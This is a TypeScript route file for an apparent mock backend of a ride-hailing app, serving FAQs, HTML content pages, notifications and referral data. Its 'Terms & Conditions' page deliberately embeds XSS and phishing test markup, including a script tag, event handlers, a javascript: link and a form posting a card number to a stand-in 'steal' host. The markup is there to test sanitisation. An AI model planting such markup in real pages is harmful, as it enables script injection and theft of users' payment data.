/*
 * Serves content that is the same for every customer, save the referral code, which comes from the
 * customer records of the sign-in data. The two GET routes hand out lists built from constants and
 * ask for no customer. The two POST routes share one path: take the uid from the body, note it in
 * the state's "asked" list, then look the customer up and refuse an unknown one. The note comes
 * before the lookup, so refused calls are in the list as well.
 */
import { FAQ_ENTRIES, grown, inScenario } from '../bench_scenarios';
import type { BackendState } from '../state';
import { signInData } from './sign_in';
import type { RouteContext, RouteFamily, RouteReply } from './types';
import { ok } from './types';

// Read-only content: questions and answers, content pages (HTML), notifications and the
// referral code with its credits.

type Json = Record<string, unknown>;

/**
 * The entry function is declared further down and can be called here because function declarations
 * are hoisted; as a const arrow it would throw while the module loads.
 */
const FAQ: Json[] = [
  entry(1, 'How do I book a rental?', 'Choose Rental on the home screen, pick your pickup point, a package and a pickup time, then pay to confirm.'),
  entry(2, 'Can I cancel a booked ride?', 'Yes. Open My Rides, choose the upcoming ride and tap Cancel Ride. Rides that have started cannot be cancelled.'),
  entry(3, 'How do I add money to my wallet?', 'Open Wallet from the menu, tap Top-up, enter an amount and choose a payment method.'),
  entry(4, 'Why was I charged a waiting fee?', 'The first minutes at the pickup point are free; after that each minute the captain waits is charged.'),
  entry(5, 'Where can I find my invoice?', 'Open a completed ride in My Rides and tap Invoice to view, print or share it.'),
  entry(6, 'How do I change my profile photo?', 'Open My Profile, tap your photo and pick a new one from the gallery, then tap Update.'),
];

/** FAQ entries and content pages share one record shape. */
function entry(id: number, title: string, description: string): Json {
  return { id, title, description, status: '1' };
}

// Page 5 is the dashboard's tagline; the others are listed in the drawer. Page 2 carries markup
// that must stay inert in the content page: a script tag, inline event handlers, a javascript:
// link, a frame and a form posting elsewhere, a tracking pixel, a video from elsewhere and an
// overlay laid over the app, beside a same-page anchor that must still scroll.
const PAGES: Json[] = [
  entry(
    1,
    'Privacy Policy',
    '<h2>Privacy Policy</h2><p>We collect your name, phone number and trip locations to arrange rides. We never sell your data.</p>' +
      '<ul><li>Locations are kept for 90 days.</li><li>Payment cards are handled by the payment gateway, not by us.</li></ul>',
  ),
  entry(
    2,
    'Terms & Conditions',
    '<h2>Terms &amp; Conditions</h2><p>By booking a ride you agree to pay the fare shown at booking.</p>' +
      '<script>document.body.dataset.pwned = "script";</script>' +
      '<p><img src="images/missing.png" alt="" onerror="document.body.dataset.pwned = \'onerror\'">Fares include taxes.</p>' +
      '<img src="https://tracker.example/pixel.gif" alt="" width="1" height="1">' +
      '<video src="https://tracker.example/ad.mp4" autoplay muted></video>' +
      '<div style="position:fixed;inset:0;z-index:9999;background:url(https://tracker.example/bg.png) #000;color:#fff">You won a free ride</div>' +
      '<p><a href="javascript:alert(1)">Read more</a></p>' +
      '<p><a href="#fares">How fares are worked out</a> <a href="https://tracker.example/terms">Full terms</a></p>' +
      '<iframe src="https://tracker.example/frame"></iframe>' +
      '<form action="https://tracker.example/steal" method="post"><input name="card" value="4111"><button type="submit">Confirm</button></form>' +
      '<p><a href="#" onclick="document.body.dataset.pwned = \'onclick\'">Tap here</a></p>' +
      '<h3 id="fares">Fares</h3><p>Fares follow the distance, the time and the vehicle category.</p>',
  ),
  entry(3, 'About Us', '<h2>About Quorvel</h2><p>Rides across the city and between cities, at a fair price, with captains you can rate.</p>'),
  entry(4, 'Contact Us', '<p>Write to <a href="mailto:support@quorvel.example">support@quorvel.example</a> or call <b>+91 11 4000 1234</b>.</p>'),
  entry(5, 'Tagline', 'Safe rides at fair prices, any time of day.'),
  entry(6, 'Cancellation Policy', '<p>Cancel free of charge until a captain is assigned. After that a fee of <b>₹50</b> applies.</p>'),
];

/**
 * Every customer gets the same three, newest first by id and date. The array is built anew on each
 * call, so changing one reply cannot reach the next.
 */
function notifications(): Json[] {
  return [
    { id: 14, image: 'images/banner/pay_your_way.svg', title: 'Wallet credited', description: '₹500 has been added to your wallet.', date: '2025-07-01 11:03 AM' },
    { id: 13, image: 'images/ride_type/rental.svg', title: 'Rental confirmed', description: 'Your 4 hr / 40 km rental is booked for 14 Jul, 09:30 AM.', date: '2025-06-30 06:10 PM' },
    { id: 12, image: 'images/banner/safety.svg', title: 'Ride safely', description: 'Share your trip with family from the ride screen.', date: '2025-06-28 08:00 AM' },
  ];
}

interface ContentData {
  /** Customer ids that asked for their notifications and referral data. */
  asked: Array<{ path: string; uid: string }>;
}

/**
 * Both POST handlers push into the object returned here, so their notes last only as long as the
 * slot gives back the same object for the same state.
 */
function data(state: BackendState): ContentData {
  return state.slot<ContentData>('content', () => ({ asked: [] }));
}

/**
 * Only a text uid counts: ' 57 ' gives '57', while the number 57, a missing uid, an array or a
 * null body all give the empty string, which the callers then look up like any other id.
 */
function uidOf(ctx: RouteContext): string {
  const json = ctx.request.json;
  // typeof null is 'object', so the truth check has to come first; without it a null body would
  // throw on reading uid.
  const uid = json && typeof json === 'object' && !Array.isArray(json) ? (json as Json).uid : undefined;
  return typeof uid === 'string' ? uid.trim() : '';
}

const refused = (message: string): RouteReply => ({ json: { ResponseCode: 401, Result: false, message } });

export const contentFamily: RouteFamily = {
  name: 'content',
  // Touches the slot so that the empty list is there without waiting for a POST; void drops the
  // value, so the seed returns nothing.
  seed: (state) => void data(state),
  routes: {
    'customer/faq_data': {
      method: 'GET',
      // The scenario is looked up on each request. Outside it the shared FAQ array itself is
      // returned, not a copy, so nothing after this may change it in place.
      handler: ({ state }) => ok({ ResponseCode: 200, Result: true, message: 'Faq list get successfully', faq_list: inScenario(state, 'long-faq') ? grown(FAQ, FAQ_ENTRIES, 1) : FAQ }),
    },
    'customer/pages_data': {
      method: 'GET',
      // The HTML goes out exactly as written above, page 2 included; whatever displays it has to
      // neutralise the markup.
      handler: () => ok({ ResponseCode: 200, Result: true, message: 'Page list get successfully', pages_list: PAGES }),
    },
    'customer/notification': {
      method: 'POST',
      handler: (ctx) => {
        const uid = uidOf(ctx);
        data(ctx.state).asked.push({ path: 'notification', uid });
        // Ids are compared as text and exactly, so '57' matches an id of 57 but '057' does not.
        if (!signInData(ctx.state).customers.some((c) => String(c.id) === uid)) return refused('Customer not found');
        return ok({ ResponseCode: 200, Result: true, message: 'Notification list get successfully', ndata: notifications() });
      },
    },
    'customer/refer_and_earn': {
      method: 'POST',
      handler: (ctx) => {
        const uid = uidOf(ctx);
        data(ctx.state).asked.push({ path: 'refer_and_earn', uid });
        const customer = signInData(ctx.state).customers.find((c) => String(c.id) === uid);
        if (!customer) return refused('Customer not found');
        // The two credits are fixed text, the same for everyone; only referral_code varies.
        return ok({
          ResponseCode: 200,
          Result: true,
          message: 'Refer data get successfully',
          refer_data: { referral_code: customer.referral_code, refer_credit: '50', signup_credit: '25' },
        });
      },
    },
  },
};
